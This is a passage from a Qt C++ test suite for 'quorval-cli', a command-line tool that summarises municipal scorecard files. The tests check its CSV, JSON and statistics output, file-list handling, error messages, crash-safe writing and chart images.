    // The system environment minus the runtime folder variable, like a server session. Standard
    // error must stay empty all the same.
    QProcessEnvironment server = QProcessEnvironment::systemEnvironment();
    server.remove(QStringLiteral("XDG_RUNTIME_DIR"));
    const Run result = run(arguments, server);
    QCOMPARE(result.exitCode, 0);
    QCOMPARE(result.err, QByteArray());
}

void TestCli::summaryCsv_data()
{
    QTest::addColumn<QStringList>("files");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QByteArray>("records");
    QTest::addColumn<QByteArray>("errors");

    // The record tail: total 7, financial 0.40, technical 0.21, institutional and social 0.00, and
    // 3 answered items. Category scores always carry two decimals.
    const QByteArray good = "good.sc,BigMunicipality,Exampleton,District A,2009/10," +
                            itemColumns({{1, 4}, {2, 3}, {3, 0}}) + ",7,0.40,0.21,0.00,0.00,3\r\n";
    // Financial: 4 points over 10 items; technical: 3 over 14.
    // Item 3 is answered with its 0-point option, the others not at all.
    QTest::newRow("big file, three items answered, one of them with 0 points")
        << QStringList{"good.sc"} << 0 << good << QByteArray();
    // The points follow the ticks: item 5 gets its 4 points, item 6's
    // unticked 4 is gone.
    QTest::newRow("stale big file")
        << QStringList{"stale.sc"} << 0
        << QByteArray("stale.sc,BigMunicipality,Exampleton,District A,2009/10," +
                      itemColumns({{5, 4}}) + ",4,0.40,0.00,0.00,0.00,1\r\n")
        << QByteArray();
    // Item 1 is 4 on the diagram's scale (5 of 5), item 2 2.4 (3 of 5):
    // financial 4 / 9, technical 2.4 / 12.
    QTest::newRow("small file: items 23 to 25 empty")
        << QStringList{"small.sc"} << 0
        << QByteArray("small.sc,SmallMunicipality,Exampleton,District A,2009/10," +
                      itemColumns({{1, 5}, {2, 3}}) + ",8,0.44,0.20,0.00,0.00,2\r\n")
        << QByteArray();
    QTest::newRow("small file: tick without its points dropped")
        << QStringList{"small-stale.sc"} << 0
        << QByteArray("small-stale.sc,SmallMunicipality,Exampleton,District A,2009/10," +
                      itemColumns({}) + ",0,0.00,0.00,0.00,0.00,0\r\n")
        << QByteArray();
    // bad.sc and missing.sc give one line each on standard error, in the order given, and no
    // record. good.sc named twice gives two identical records, so duplicates are not merged. The
    // exit status is 1 because a file was refused.
    QTest::newRow("refused files skipped, order kept")
        << QStringList{"bad.sc", "good.sc", "missing.sc", "good.sc"} << 1 << good + good
        << QByteArray("bad.sc: line 15: ''x'' is not a valid integer value\n"
                      "missing.sc: No such file or directory\n");
}

void TestCli::summaryCsv()
{
    QFETCH(QStringList, files);
    QFETCH(int, exitCode);
    QFETCH(QByteArray, records);
    QFETCH(QByteArray, errors);

    // The whole output is compared, so the header must come exactly once and before any record.
    const Run result = run(QStringList{"summary"} + files);
    QCOMPARE(result.exitCode, exitCode);
    QCOMPARE(result.out, csvHeader() + records);
    QCOMPARE(result.err, errors);
}

void TestCli::summaryCsvQuoting_data()
{
    QTest::addColumn<QString>("fileName");
    QTest::addColumn<QByteArray>("provider"); // Windows-1252 bytes in the file
    QTest::addColumn<QByteArray>("fields");   // UTF-8 bytes in the CSV

    // Each row writes its own file whose only change from a blank big scorecard is the provider.
    QTest::newRow("plain name") << "plain.sc" << QByteArray("Exampleton")
                                << QByteArray("plain.sc,BigMunicipality,Exampleton,");
    QTest::newRow("comma") << "comma.sc" << QByteArray("Exampleton, North")
                           << QByteArray("comma.sc,BigMunicipality,\"Exampleton, North\",");
    QTest::newRow("quotes doubled")
        << "quote.sc" << QByteArray("The \"Big\" Town")
        << QByteArray("quote.sc,BigMunicipality,\"The \"\"Big\"\" Town\",");
    // The e acute and the euro sign are one byte each in Windows-1252 and must come out as their
    // UTF-8 forms, two and three bytes long.
    QTest::newRow("Windows-1252 e acute and euro")
        << "cafe.sc" << QByteArray("Caf\xe9 \x80 5")
        << QByteArray("cafe.sc,BigMunicipality,Caf\xc3\xa9 \xe2\x82\xac 5,");
    // Quoting and transcoding together: the comma forces quotes, the inner quotes are doubled, and
    // the euro is transcoded inside them.
    QTest::newRow("Windows-1252 inside quotes")
        << "mixed.sc" << QByteArray("Caf\xe9, \"\x80\"")
        << QByteArray("mixed.sc,BigMunicipality,\"Caf\xc3\xa9, \"\"\xe2\x82\xac\"\"\",");
    // The reader takes a CR inside a line as the blank a save would write.
    QTest::newRow("carriage return inside the name")
        << "cr.sc" << QByteArray("Upper\rLower")
        << QByteArray("cr.sc,BigMunicipality,Upper Lower,");
    // The file column follows the same quoting rule as any text field when the name holds a comma.
    QTest::newRow("comma in the file name") << "a,b.sc" << QByteArray("Exampleton")
                                            << QByteArray("\"a,b.sc\",BigMunicipality,Exampleton,");
}

void TestCli::summaryCsvQuoting()
{
    QFETCH(QString, fileName);
    QFETCH(QByteArray, provider);
    QFETCH(QByteArray, fields);

    // The provider is the only difference from a blank big scorecard. The rest of the expected
    // record is the fixed tail built below: no items, total 0, categories 0.00, nothing answered.
    ScFile file = bigFile();
    file.provider = provider;
    write(fileName, file.bytes());

    const Run result = run({"summary", fileName});
    QCOMPARE(result.exitCode, 0);
    QCOMPARE(result.err, QByteArray());
    const QByteArray expected = csvHeader() + fields + "District A,2009/10," + itemColumns({}) +
                                ",0,0.00,0.00,0.00,0.00,0\r\n";
    QCOMPARE(result.out, expected);
}

void TestCli::summaryStats_data()
{
    QTest::addColumn<QStringList>("files");
    QTest::addColumn<int>("records");
    QTest::addColumn<int>("exitCode");
    // Each statistics line, cut to its name, its variant and the columns
    // item1, item2, item3, item23, total, financial, answered.
    QTest::addColumn<QList<QByteArray>>("lines");

    // good.sc answers items 1 to 3 (4, 3 and 0 points), stale.sc item 5
    // only, small.sc items 1 and 2 (5 and 3 of 5 points). Unanswered items
    // are not counted, and each variant has rows of its own: item 1 of a
    // small scorecard is worth 5, of a big one 4.
    QTest::newRow("both variants and a refused file")
        << QStringList{"good.sc", "stale.sc", "bad.sc", "small.sc"} << 3 << 1
        << QList<QByteArray>{
               "count,BigMunicipality,1,1,1,0,2,2,2",       "min,BigMunicipality,4,3,0,,4,0.40,1",
               "median,BigMunicipality,4,3,0,,5.50,0.40,2", "max,BigMunicipality,4,3,0,,7,0.40,3",
               "count,SmallMunicipality,1,1,0,,1,1,1",      "min,SmallMunicipality,5,3,,,8,0.44,2",
               "median,SmallMunicipality,5,3,,,8,0.44,2",   "max,SmallMunicipality,5,3,,,8,0.44,2"};
    // Even counts take the mean of the two middle values.
    QTest::newRow("two big files: medians half-way")
        << QStringList{"good.sc", "e1.sc"} << 2 << 0
        << QList<QByteArray>{"count,BigMunicipality,2,2,2,0,2,2,2",
                             "min,BigMunicipality,4,3,0,,7,0.40,3",
                             "median,BigMunicipality,4,3,0.50,,12.50,0.45,4.50",
                             "max,BigMunicipality,4,3,1,,18,0.50,6"};
    // small-stale.sc has nothing answered but still counts for total, financial and answered. The
    // median of 0 and 8 is 4, of 0.00 and 0.44 is 0.22, and of 0 and 2 is 1. The item counts cover
    // small.sc alone.
    QTest::newRow("small files only: no item 23, one file with nothing answered")
        << QStringList{"small.sc", "small-stale.sc"} << 2 << 0
        << QList<QByteArray>{
               "count,SmallMunicipality,1,1,0,,2,2,2", "min,SmallMunicipality,5,3,,,0,0.00,0",
               "median,SmallMunicipality,5,3,,,4,0.22,1", "max,SmallMunicipality,5,3,,,8,0.44,2"};
    // With no record read, no statistics lines follow the header, and the refusal makes the status
    // 1.
    QTest::newRow("no file read: no statistics")
        << QStringList{"bad.sc"} << 0 << 1 << QList<QByteArray>();
}

void TestCli::summaryStats()
{
    QFETCH(QStringList, files);
    QFETCH(int, records);
    QFETCH(int, exitCode);
    QFETCH(QList<QByteArray>, lines);

    const Run result = run(QStringList{"summary", "--stats"} + files);
    QCOMPARE(result.exitCode, exitCode);
    // Splitting on LF leaves each line's CR in place and an empty last entry when the output ends
    // with a line end.
    QList<QByteArray> out = result.out.split('\n');
    QCOMPARE(out.takeLast(), QByteArray());           // the output ends with a line end
    // Header, then the records, then the statistics lines; nothing else may appear.
    QCOMPARE(out.size(), 1 + records + lines.size()); // the header, records, statistics
    QList<QByteArray> shown;
    for (QByteArray line : out.mid(1 + records)) {
        QVERIFY(line.endsWith('\r'));
        line.chop(1);
        const QList<QByteArray> columns = line.split(',');
        // A statistics line has the 36 columns of a record. The statistic's name sits in the file
        // column.
        QCOMPARE(columns.size(), 36);
        // The other text columns have nothing to count.
        QCOMPARE(columns.mid(2, 3), QList<QByteArray>(3));
        // Picked columns: 0 name, 1 variant, 5 to 7 item1 to item3, 27 item23 (5 + 22), 30 total,
        // 31 financial, 35 answered.
        shown.append(QList<QByteArray>{columns.at(0), columns.at(1), columns.at(5), columns.at(6),
                                       columns.at(7), columns.at(27), columns.at(30),
                                       columns.at(31), columns.at(35)}
                         .join(','));
    }
    QCOMPARE(shown, lines);
}

void TestCli::summaryJson()
{
    // The provider is Windows-1252 bytes with an e acute, quotes and the euro sign. The JSON must
    // show them as U+00E9, U+0022 and U+20AC inside a valid string.
    ScFile named = bigFile();
    named.provider = "Caf\xe9, \"\x80\"";
    named.choose(4, 2, 3);
    named.comments[3] = "Meters \"mostly\" read";
    write(QStringLiteral("named.sc"), named.bytes());

    const Run result =
        run({"summary", "--format", "json", "named.sc", "bad.sc", "small.sc", "stale.sc"});
    // bad.sc is refused, so the status is 1 and the array keeps only the three files that were
    // read, in the order given.
    QCOMPARE(result.exitCode, 1);
    QCOMPARE(result.err, QByteArray("bad.sc: line 15: ''x'' is not a valid integer value\n"));
    QJsonParseError error;
    const QJsonDocument document = QJsonDocument::fromJson(result.out, &error);
    // Comparing the error text with that of a default, error-free QJsonParseError shows the
    // parser's complaint if the output is not valid JSON.
    QCOMPARE(error.errorString(), QJsonParseError().errorString());
    QVERIFY(document.isArray());
    const QJsonArray records = document.array();
    QCOMPARE(records.size(), 3);

    const QJsonObject big = records.at(0).toObject();
    // keys() comes back sorted, so this pins the exact set of keys, no more and no fewer.
    QCOMPARE(big.keys(), QStringList({"answered", "categories", "contacts", "details", "file",
                                      "items", "provider", "total", "variant", "year"}));
    QCOMPARE(big.value("file").toString(), QStringLiteral("named.sc"));
    QCOMPARE(big.value("variant").toString(), QStringLiteral("BigMunicipality"));
    QCOMPARE(big.value("provider").toString(), QStringLiteral("Caf\u00e9, \"\u20ac\""));
    QCOMPARE(big.value("details").toString(), QStringLiteral("District A"));
    QCOMPARE(big.value("year").toString(), QStringLiteral("2009/10"));
    QCOMPARE(big.value("contacts").toArray(),
             QJsonArray({"A. N. Assessor", "012 345 6789", "", "assessor@example.org"}));
    QCOMPARE(big.value("total").toInt(), 3);
    QCOMPARE(big.value("answered").toInt(), 1);
    const QJsonObject categories = big.value("categories").toObject();
    QCOMPARE(categories.keys(), QStringList({"financial", "institutional", "social", "technical"}));
    // These values are read as numbers, not as the CSV's text; 0.21 shows the JSON keeps the same
    // rounding.
    QCOMPARE(categories.value("financial").toDouble(), 0.3);
    // As the CSV shows it: 3 / 14 with two decimals.
    QCOMPARE(categories.value("technical").toDouble(), 0.21);
    QCOMPARE(categories.value("institutional").toDouble(), 0.0);

    const QJsonArray items = big.value("items").toArray();
    QCOMPARE(items.size(), 25);
    // Items are indexed from 0, so at(3) is item 4.
    const QJsonObject item4 = items.at(3).toObject();
    QCOMPARE(item4.keys(),
             QStringList({"comment", "description", "maxPoints", "number", "points", "selected"}));
    QCOMPARE(item4.value("number").toInt(), 4);
    QCOMPARE(item4.value("description").toString(),
             QStringLiteral("Non Residential Meters (Commercial, Industrial and Institutional)"));
    QCOMPARE(item4.value("maxPoints").toInt(), 4);
    QCOMPARE(item4.value("points").toInt(), 3);
    QCOMPARE(item4.value("selected").toInt(), 2);
    QCOMPARE(item4.value("comment").toString(), QStringLiteral("Meters \"mostly\" read"));
    const QJsonObject item5 = items.at(4).toObject();
    QCOMPARE(item5.value("number").toInt(), 5);
    // An unanswered item keeps both keys, with null, rather than dropping them or writing 0.
    QVERIFY(item5.value("selected").isNull());
    QVERIFY(item5.value("points").isNull());

    const QJsonObject small = records.at(1).toObject();
    QCOMPARE(small.value("variant").toString(), QStringLiteral("SmallMunicipality"));
    const QJsonArray smallItems = small.value("items").toArray();
    // A small scorecard lists its 22 items only, unlike the CSV's 25 item columns with three left
    // empty.
    QCOMPARE(smallItems.size(), 22);
    QCOMPARE(smallItems.at(1).toObject().value("selected").toInt(), 3);
    // Item 2's maximum is 5 on the small variant, against 4 on the big one.
    QCOMPARE(smallItems.at(1).toObject().value("maxPoints").toInt(), 5);
    QCOMPARE(smallItems.at(21).toObject().value("number").toInt(), 22);
    QCOMPARE(small.value("total").toInt(), 8);

    // The stale file's points follow its tick.
    const QJsonObject stale = records.at(2).toObject();
    // The tick decides: item 5 shows option 1 and 4 points, though its points line held 0.
    QCOMPARE(stale.value("items").toArray().at(4).toObject().value("points").toInt(), 4);
    QCOMPARE(stale.value("items").toArray().at(4).toObject().value("selected").toInt(), 1);
    QCOMPARE(stale.value("total").toInt(), 4);
}

void TestCli::summaryJsonOfRefusedFilesOnly()
{
    // Every file is refused, yet standard output must still be a valid JSON array, here an empty
    // one.
    const Run result = run({"summary", "--format", "json", "bad.sc", "missing.sc"});
    QCOMPARE(result.exitCode, 1);
    QJsonParseError error;
    const QJsonDocument document = QJsonDocument::fromJson(result.out, &error);
    QCOMPARE(error.errorString(), QJsonParseError().errorString());
    QVERIFY(document.isArray());
    QCOMPARE(document.array().size(), 0);
}

// Only the first line of standard error is compared; the hint line follows it.
void TestCli::summaryUsage_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("firstError");

    QTest::newRow("unknown format")
        << QStringList{"summary", "--format", "xml", "good.sc"}
        << QByteArray("quorval-cli summary: unknown format 'xml': use csv or json");
    QTest::newRow("statistics in JSON")
        << QStringList{"summary", "--format", "json", "--stats", "good.sc"}
        << QByteArray("quorval-cli summary: --stats goes with CSV and workbooks, not JSON");
    QTest::newRow("no file") << QStringList{"summary", "--stats"}
                             << QByteArray("quorval-cli summary: no file given");
    QTest::newRow("format without value")
        << QStringList{"summary", "--format"}
        << QByteArray("quorval-cli summary: Missing value after '--format'.");
}

void TestCli::summaryUsage()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, firstError);

    const Run result = run(arguments);
    QCOMPARE(result.exitCode, 2);
    QCOMPARE(result.out, QByteArray());
    // The first line of standard error carries the reason; the hint line that follows is not
    // compared.
    QCOMPARE(result.err.split('\n').first(), firstError);
}

void TestCli::summaryReportsAnOutputThatCannotBeWritten()
{
    // A device that is always full, made in the test's own folder.
    const QString full = path(QStringLiteral("full"));
    // The node is made only if absent. A failing mknod, as for a user who is not the superuser,
    // skips the test.
    if (!QFile::exists(full) &&
        ::mknod(QFile::encodeName(full).constData(), S_IFCHR | 0666, makedev(1, 7)) != 0)
        QSKIP("No device node can be made here (needs root)");
    // Standard output is the always-full device, so every write of the table fails. The tool must
    // report it and exit 1 rather than 0.
    const Run result =
        run({"summary", "good.sc", "small.sc"}, QProcessEnvironment::systemEnvironment(), full);
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(result.err.startsWith("quorval-cli: cannot write the output: "), result.err);
}

// The tool killed at random moments while it writes a 750 kB bitmap: the
// output is always the whole earlier picture or the whole later one, and the
// next run leaves no temporary file behind.
void TestCli::killedOutputsLeaveOldOrNew()
{
    // A subfolder of its own, so the file listing below sees only this test's output.
    QVERIFY(QDir(m_dir.path()).mkpath(QStringLiteral("killed")));
    const QString out = QStringLiteral("killed/diagram.bmp");
    // Runs diagram to completion and returns the picture on disk, or empty bytes when the run
    // failed.
    const auto draw = [&](const char *file) {
        const Run result = run({"diagram", file, "-o", out});
        return result.exitCode == 0 ? contents(out) : QByteArray();
    };
    const QByteArray small = draw("small.sc");
    const QByteArray good = draw("good.sc");
    // Both pictures must exist and differ; otherwise "earlier or later picture" could not be told
    // apart.
    QVERIFY(!small.isEmpty() && !good.isEmpty() && small != good);

    // A fixed seed gives the same sequence of delays on every run of the test.
    QRandomGenerator random(19);
    for (int round = 0; round < 16; ++round) {
        // Each round draws the file that is not on disk now. Every kill therefore interrupts a
        // replacement of one picture by the other.
        const bool goodBefore = contents(out) == good;
        QProcess process;
        process.setWorkingDirectory(m_dir.path());
        process.start(QStringLiteral(QUORVAL_CLI),
                      {QStringLiteral("diagram"),
                       goodBefore ? QStringLiteral("small.sc") : QStringLiteral("good.sc"),
                       QStringLiteral("-o"), out});
        QVERIFY(process.waitForStarted());
        // bounded(90) gives a pause of 0 to 89 milliseconds before the kill.
        QTest::qSleep(int(random.bounded(90)));
        ::kill(pid_t(process.processId()), SIGKILL);
        QVERIFY(process.waitForFinished());

        const QByteArray now = contents(out);
        // The output must equal one of the two complete pictures; a partial file of any size
        // fails, and its size is printed.
        QVERIFY2(now == small || now == good,
                 qPrintable(QStringLiteral("round %1: %2 bytes").arg(round).arg(now.size())));
        // A complete run drawing the same picture must give the same bytes and clear any temporary
        // file the killed run left.
        QCOMPARE(draw(now == good ? "good.sc" : "small.sc"), now);
        // Hidden is included so that a dot-named temporary file would show up too; only
        // diagram.bmp may remain.
        QCOMPARE(QDir(path(QStringLiteral("killed"))).entryList(QDir::Files | QDir::Hidden),
                 QStringList{QStringLiteral("diagram.bmp")});
    }
}

void TestCli::fileLists_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("list");    // list.txt, or standard input for "-"
    QTest::addColumn<QStringList>("sameAs"); // the same files on the command line
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<int>("records"); // of summary, -1 for the other commands

    // Names on the command line come first and listed names follow, whatever the option order.
    // Here e1.sc is read before the list although --files-from precedes it.
    QTest::newRow("summary: names given first, then a newline list with a refused file")
        << QStringList{"summary", "--files-from", "list.txt", "e1.sc"}
        << QByteArray("good.sc\nbad.sc\nsmall.sc\n")
        << QStringList{"summary", "e1.sc", "good.sc", "bad.sc", "small.sc"} << 1 << 3;
    // Blank lines, CR LF line ends and a missing final line end still read as the two names alone.
    QTest::newRow("summary: CR LF lines, blank lines, no line end at the last")
        << QStringList{"summary", "--files-from", "list.txt"}
        << QByteArray("good.sc\r\n\r\n\nsmall.sc") << QStringList{"summary", "good.sc", "small.sc"}
        << 0 << 2;
    QTest::newRow("summary --stats: one block over standard input")
        << QStringList{"summary", "--stats", "--files-from", "-"}
        << QByteArray("good.sc\nstale.sc\nbad.sc\nsmall.sc\n")
        << QStringList{"summary", "--stats", "good.sc", "stale.sc", "bad.sc", "small.sc"} << 1 << 3;
    // The trailing empty entry puts a NUL after e1.sc. It ends the last name and does not add an
    // empty one.
    QTest::newRow("summary JSON: NUL-separated from standard input, one array")
        << QStringList{"summary", "--format", "json", "--null", "--files-from", "-"}
        << nulSeparated({"good.sc", "small.sc", "missing.sc", "e1.sc", ""})
        << QStringList{"summary", "--format", "json", "good.sc", "small.sc", "missing.sc", "e1.sc"}
        << 1 << 3;
    // Under --null a CR is part of the name. The file "odd name\r.sc" made in initTestCase exists,
    // so it is read.
    QTest::newRow("summary: a CR inside a NUL-separated name is kept")
        << QStringList{"summary", "--null", "--files-from", "list.txt"}
        << nulSeparated({"odd name\r.sc", "good.sc"})
        << QStringList{"summary", "odd name\r.sc", "good.sc"} << 0 << 2;
    // The same list given twice is read twice, and both copies come after good.sc.
    QTest::newRow("summary: a list given twice, names on the line still first")
        << QStringList{"summary", "--files-from", "list.txt", "good.sc", "--files-from", "list.txt"}
        << QByteArray("small.sc\n") << QStringList{"summary", "good.sc", "small.sc", "small.sc"}
        << 0 << 3;
    QTest::newRow("check: a list with a refused and a damaged file")
        << QStringList{"check", "--files-from", "list.txt"}
        << QByteArray("good.sc\nbad.sc\ncut.sc\n")
        << QStringList{"check", "good.sc", "bad.sc", "cut.sc"} << 1 << -1;
    QTest::newRow("trend: a name and a list from standard input, one table")
        << QStringList{"trend", "e3.sc", "--files-from", "-"} << QByteArray("e1.sc\ne2.sc\n")
        << QStringList{"trend", "e3.sc", "e1.sc", "e2.sc"} << 0 << -1;
    QTest::newRow("trend: a refused file in the list")
        << QStringList{"trend", "--files-from", "-"} << QByteArray("e1.sc\nshort.sc\n")
        << QStringList{"trend", "e1.sc", "short.sc"} << 1 << -1;
}

// Any number of files gives the one table a single command line would: one
// CSV header, one --stats block, one JSON array, the same refusals.
void TestCli::fileLists()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, list);
    QFETCH(QStringList, sameAs);
    QFETCH(int, exitCode);
    QFETCH(int, records);

    // A "-" among the arguments means the list arrives on standard input; otherwise it is written
    // to list.txt. No row uses both.
    const bool standardInput = arguments.contains(QStringLiteral("-"));
    if (!standardInput)
        write(QStringLiteral("list.txt"), list);
    const Run result = runProgram(QStringLiteral(QUORVAL_CLI), arguments,
                                  standardInput ? std::optional(list) : std::nullopt);
    // The command with the same names on its line is the reference. The list run must match it on
    // both streams and in exit status.
    const Run expected = run(sameAs);
    QCOMPARE(result.exitCode, exitCode);
    QCOMPARE(result.err, expected.err);
    QCOMPARE(result.out, expected.out);
    QCOMPARE(expected.exitCode, exitCode);
    if (records < 0)
        return;
    // A JSON row: the array must hold one record for each file read.
    if (arguments.contains(QStringLiteral("json"))) {
        const QJsonDocument document = QJsonDocument::fromJson(result.out);
        QVERIFY(document.isArray());
        QCOMPARE(document.array().size(), records);
    } else {
        // Exactly one header, counted after a CR LF or at the very start of the output.
        QCOMPARE(result.out.count("\r\nfile,") + result.out.startsWith("file,"), 1);
        // Four lines of statistics for each variant follow the records.
        const qsizetype variantLines =
            result.out.count(",BigMunicipality,") + result.out.count(",SmallMunicipality,");
        QCOMPARE(variantLines - 4 * result.out.count("\r\ncount,"), records);
    }
}

void TestCli::emptyFileList_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("output");

    // The input is two blank lines, so no name at all is read.
    QTest::newRow("check") << QStringList{"check", "--files-from", "-"} << QByteArray();
    QTest::newRow("summary: the header alone")
        << QStringList{"summary", "--files-from", "-"} << csvHeader();
    // An empty array is printed over two lines, "[" and "]".
    QTest::newRow("summary JSON: an empty array")
        << QStringList{"summary", "--format", "json", "--files-from", "-"} << QByteArray("[\n]\n");
    QTest::newRow("trend: the header alone")
        << QStringList{"trend", "--files-from", "-"}
        << QByteArray("year,total,financial,technical,institutional,social,answered\r\n");
}

// A search that found nothing is no mistake: the table is empty.
void TestCli::emptyFileList()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, output);

    // Two blank lines on standard input, closed after: a list that names nothing.
    const Run result = runProgram(QStringLiteral(QUORVAL_CLI), arguments, QByteArray("\n\n"));
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);
    QCOMPARE(result.out, output);
}

void TestCli::fileListFailures_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QByteArray>("errors");

    // Even good.sc, named on the line, is not read: standard output stays empty when the list
    // fails.
    QTest::newRow("a list that does not exist")
        << QStringList{"summary", "good.sc", "--files-from", "nolist.txt"} << 1
        << QByteArray("nolist.txt: cannot read the list of files: No such file or directory\n");
    QTest::newRow("a folder as the list")
        << QStringList{"check", "--files-from", "."} << 1
        << QByteArray(".: cannot read the list of files: Is a directory\n");
    QTest::newRow("trend: a list that does not exist, no chart")
        << QStringList{"trend", "e1.sc", "--files-from", "nolist.txt", "-o", "nolist.png"} << 1
        << QByteArray("nolist.txt: cannot read the list of files: No such file or directory\n");
    // /dev/zero gives NUL bytes and never a line end. The reader gives up once a name passes 4096
    // bytes rather than reading the endless device.
    QTest::newRow("a device without line ends as the list")
        << QStringList{"summary", "--files-from", "/dev/zero"} << 1
        << QByteArray("/dev/zero: cannot read the list of files: it holds a name longer than "
                      "4096 bytes; is it a list of files?\n");
    // An empty list is no error for a table, but a chart with nothing to draw is one (exit 1).
    QTest::newRow("trend: an empty list draws no chart")
        << QStringList{"trend", "--files-from", "/dev/null", "-o", "none.png"} << 1
        << QByteArray("quorval-cli trend: no scorecard file to draw\n");
    QTest::newRow("--null without a list")
        << QStringList{"trend", "--null", "e1.sc"} << 2
        << QByteArray("quorval-cli trend: --null goes with --files-from\n"
                      "Try 'quorval-cli trend --help' for more information.\n");
    QTest::newRow("--files-from without its list")
        << QStringList{"check", "--files-from"} << 2
        << QByteArray("quorval-cli check: Missing value after '--files-from'.\n"
                      "Try 'quorval-cli check --help' for more information.\n");
    // Standard input stays open: were it read before the options are
    // checked, the run would never end.
    QTest::newRow("a wrong option before a list on standard input")
        << QStringList{"summary", "--format", "xml", "--files-from", "-"} << 2
        << QByteArray("quorval-cli summary: unknown format 'xml': use csv or json\n"
                      "Try 'quorval-cli summary --help' for more information.\n");
    QTest::newRow("trend: a wrong chart before a list on standard input")
        << QStringList{"trend", "--files-from", "-", "-o", "chart.bmp"} << 2
        << QByteArray("quorval-cli trend: the output must end in .png, .svg, .pdf, .csv or "
                      ".xlsx\nTry 'quorval-cli trend --help' for more information.\n");
}

// A list that cannot be read stops the command before any file is read: no
// half table.
void TestCli::fileListFailures()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QByteArray, errors);

    const Run result = run(arguments);
    QCOMPARE(result.exitCode, exitCode);
    QCOMPARE(result.err, errors);
    QCOMPARE(result.out, QByteArray());
    // When the arguments name an output, the failed run must not have made it.
    const qsizetype o = arguments.indexOf(QStringLiteral("-o"));
    if (o > 0)
        QVERIFY(!QFileInfo::exists(path(arguments.at(o + 1))));
}

void TestCli::diagram_data()
{
    QTest::addColumn<QString>("file");
    QTest::addColumn<QString>("output");

    // Each row draws one file and reads the picture back; the ending alone decides between PNG and
    // BMP.
    QTest::newRow("big file as BMP") << "good.sc"
                                     << "good.bmp";
    QTest::newRow("stale file as BMP") << "stale.sc"
                                       << "stale.bmp";
    QTest::newRow("small file as PNG") << "small.sc"
                                       << "small.png";
    QTest::newRow("upper-case PNG extension") << "good.sc"
                                              << "good.PNG";
}

void TestCli::diagram()
{
    QFETCH(QString, file);
    QFETCH(QString, output);

    // The tool must bring its own off-screen platform: no display here.
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    // With none of these set, the tool has to choose an off-screen platform itself. Failing to do
    // so shows as text on standard error or as a bad status.
    environment.remove(QStringLiteral("QT_QPA_PLATFORM"));
    environment.remove(QStringLiteral("DISPLAY"));
    environment.remove(QStringLiteral("WAYLAND_DISPLAY"));
    const Run result = run({"diagram", file, "-o", output}, environment);
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(result.exitCode, 0);

    QFile written(path(output));
    QVERIFY(written.open(QIODevice::ReadOnly));
    const QByteArray bytes = written.readAll();
    // Case-insensitive, so "good.PNG" is checked as a PNG.
    const bool png = output.endsWith(QLatin1String(".png"), Qt::CaseInsensitive);
    if (png) {
        // The eight-byte PNG signature.
        QCOMPARE(bytes.left(8), QByteArray("\x89PNG\r\n\x1a\n"));
    } else {
        // An uncompressed 24-bit Windows bitmap: "BM", 24 bits a pixel, no
        // compression.
        QCOMPARE(bytes.left(2), QByteArray("BM"));
        // Past the 14-byte file header, offset 28 is the info header's bits per pixel and offset
        // 30 its compression field.
        QCOMPARE(qFromLittleEndian<quint16>(bytes.constData() + 28), quint16(24));
        QCOMPARE(qFromLittleEndian<quint32>(bytes.constData() + 30), quint32(0));
    }

    // The expected picture is drawn in the test's own process from the same file, with the same
    // call and the default locale.
    ScorecardDocument document;
    QVERIFY(openAsTheProgramDoes(path(file), document));
    const QImage shown =
        renderRadarChart(document.categoryScores(), document.globals().ProviderName, QLocale());
    const QImage picture = QImage::fromData(bytes, png ? "PNG" : "BMP");
    QCOMPARE(picture.size(), QSize(500, 500));
    // Both pictures are converted to RGB32, so only the pixels count, not how each format stores
    // them.
    QCOMPARE(picture.convertToFormat(QImage::Format_RGB32),
             shown.convertToFormat(QImage::Format_RGB32));
}

void TestCli::diagramFailures_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QByteArray>("firstError");
    QTest::addColumn<QString>("mustNotExist");

    // mustNotExist names the output a failed run must leave unmade. It is empty for the pipe and
    // the device, which exist before the run.
    QTest::newRow("refused file") << QStringList{"diagram", "bad.sc", "-o", "bad.bmp"} << 1
                                  << QByteArray(
                                         "bad.sc: line 15: ''x'' is not a valid integer value")
                                  << "bad.bmp";
    QTest::newRow("folder that does not exist")
        << QStringList{"diagram", "good.sc", "-o", "nowhere/good.bmp"} << 1
        << QByteArray("nowhere/good.bmp: No such file or directory") << "nowhere/good.bmp";
    QTest::newRow("onto a named pipe")
        << QStringList{"diagram", "good.sc", "-o", "pipe.bmp"} << 1
        << QByteArray("pipe.bmp: it is not a regular file") << QString();
    QTest::newRow("onto a device")
        << QStringList{"diagram", "good.sc", "-o", "device.bmp"} << 1
        << QByteArray("device.bmp: it is not a regular file") << QString();
    QTest::newRow("no output") << QStringList{"diagram", "good.sc"} << 2
                               << QByteArray("quorval-cli diagram: no output file given (-o OUT)")
                               << QString();
    QTest::newRow("two files") << QStringList{"diagram", "good.sc", "small.sc", "-o", "two.bmp"}
                               << 2 << QByteArray("quorval-cli diagram: give exactly one file")
                               << "two.bmp";
}

void TestCli::diagramFailures()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QByteArray, firstError);
    QFETCH(QString, mustNotExist);

    const QString device = path(QStringLiteral("device.bmp"));
    // The device exists only when initTestCase ran as the superuser.
    if (arguments.contains(QStringLiteral("device.bmp")) && !QFileInfo::exists(device))
        QSKIP("only the superuser can make a device to write onto");
    const Run result = run(arguments);
    QCOMPARE(result.exitCode, exitCode);
    QCOMPARE(result.err.split('\n').first(), firstError);
    if (!mustNotExist.isEmpty())
        QVERIFY(!QFile::exists(path(mustNotExist)));
    // The device is still a device.
    struct stat status;
